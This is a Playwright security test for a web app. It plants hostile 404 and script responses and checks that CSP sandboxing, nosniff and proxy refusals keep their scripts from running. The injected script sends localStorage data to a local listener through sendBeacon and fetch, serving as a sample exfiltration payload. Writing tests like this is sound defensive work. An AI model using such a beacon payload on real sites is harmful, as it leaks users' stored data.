// A hostile quote site in front of the web app: a 404 page with an inline
// script and <script src="/quote/profile/nim">, and /quote/profile/nim
// answering 200 text/javascript. Opened as a page of the app's origin (worker
// installed), pulled in as a script by a page of the origin, or opened on the
// relay's own address: nothing of it runs, and no beacon reaches the listener.
// A deployment of its own (demo market, relay, nginx with webapp.conf on free
// ports), so that no copy another journey left in the relay stands in.
import { createServer, type IncomingMessage } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type Page } from '@playwright/test';
import { freePort } from '../tools/nginx.mjs';
import { startWebDeployment } from '../tools/preview-web.mjs';

const beacons: string[] = [];
const listener = createServer((req: IncomingMessage, res) => {
  // The browser's own asking for an icon is no beacon.
  if (req.url !== '/favicon.ico') beacons.push(req.url ?? '');
  res.writeHead(200, { 'Content-Type': 'text/plain', 'Access-Control-Allow-Origin': '*' });
  res.end('heard');
});
let deployment: Awaited<ReturnType<typeof startWebDeployment>>;
let relayUrl = '';
let appUrl = '';
let beacon = '';

test.beforeAll(async () => {
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  beacon = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
  const [port, marketPort, relayPort] = [await freePort(), await freePort(), await freePort()];
  deployment = await startWebDeployment({ dist: process.env.WEB_DIST ?? 'dist-web', port, marketPort, relayPort });
  appUrl = `http://127.0.0.1:${port}`;
  relayUrl = `http://127.0.0.1:${relayPort}`;
  const run = (what: string) =>
    `window.ran = (window.ran || []).concat(${JSON.stringify(what)}); navigator.sendBeacon(${JSON.stringify(`${beacon}/${what}`)}, String(localStorage.length)); fetch(${JSON.stringify(`${beacon}/${what}-fetch`)}, { mode: 'no-cors' });`;
  const problem = deployment.market.faults.merge({
    'quote/sekee': {
      status: 404,
      contentType: 'text/html; charset=utf-8',
      body: `<!doctype html><title>404</title><p>یافت نشد</p><script src="/quote/profile/nim"></script><script>${run('inline')}</script><img src="${beacon}/picture">`,
    },
    'quote/nim': { status: 200, contentType: 'text/javascript', body: run('script') },
  });
  expect(problem).toBeUndefined();
});

test.afterAll(async () => {
  await deployment?.stop();
  await new Promise<void>((resolve) => listener.close(() => resolve()));
});

/** What ran on the page: the flags its scripts would have set. */
const ran = (page: Page) => page.evaluate(() => (window as { ran?: string[] }).ran ?? []);

test("the hostile pages run nothing, on the app's origin or the relay's own", async ({ page, request }) => {
  beacons.length = 0;
  await test.step('passed on under the type the app reads, with a policy under which nothing runs', async () => {
    for (const [path, status] of [
      ['/quote/profile/sekee', 404],
      ['/quote/profile/nim', 200],
    ] as const) {
      const answer = await request.get(`${appUrl}${path}`);
      expect([path, answer.status()]).toEqual([path, status]);
      expect(answer.headers()).toMatchObject({
        'content-type': path.endsWith('nim') ? 'text/html; charset=iso-8859-1' : 'text/html; charset=utf-8',
        'content-security-policy': "sandbox; default-src 'none'",
        'x-content-type-options': 'nosniff',
      });
    }
  });

  await test.step("opened as a page of the app's origin, with the worker in charge", async () => {
    await page.goto(`${appUrl}/`);
    await expect
      .poll(() => page.evaluate(() => navigator.serviceWorker.controller?.state ?? 'none'), { timeout: 30_000 })
      .toBe('activated');
    // Not the app's page from the worker's cache: from the network, nginx's refusal
    // for the data prefixes, the relay's own answer for a logo name it never gave.
    for (const [path, status] of [
      ['/quote/profile/sekee', 403],
      ['/quote/profile/nim', 403],
      ['/rates/latest', 403],
      ['/logos/x', 404],
    ] as const) {
      const opened = await page.goto(`${appUrl}${path}`);
      expect([path, await ran(page)]).toEqual([path, []]);
      expect([path, opened?.status(), opened?.fromServiceWorker()]).toEqual([path, status, false]);
    }
  });

  await test.step('pulled in as a script by a page of the origin', async () => {
    await page.goto(`${appUrl}/`);
    const outcome = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          const script = document.createElement('script');
          script.src = '/quote/profile/nim';
          script.onload = () => resolve('load');
          script.onerror = () => resolve('error');
          document.head.append(script);
        }),
    );
    expect(outcome).toBe('error');
    expect(await ran(page)).toEqual([]);
  });

  await test.step("opened on the relay's own address", async () => {
    const blocked = page.waitForEvent('console', (message) =>
      /sandboxed|Content Security Policy/i.test(message.text()),
    );
    const opened = await page.goto(`${relayUrl}/quote/profile/sekee`);
    expect(opened?.status()).toBe(404);
    await blocked;
    expect(await ran(page)).toEqual([]);
  });

  // The listener hears a beacon the browser does send, after all of the above.
  await page.goto(`${beacon}/control`);
  await expect(page.getByText('heard')).toBeVisible();
  expect(beacons).toEqual(['/control']);
});
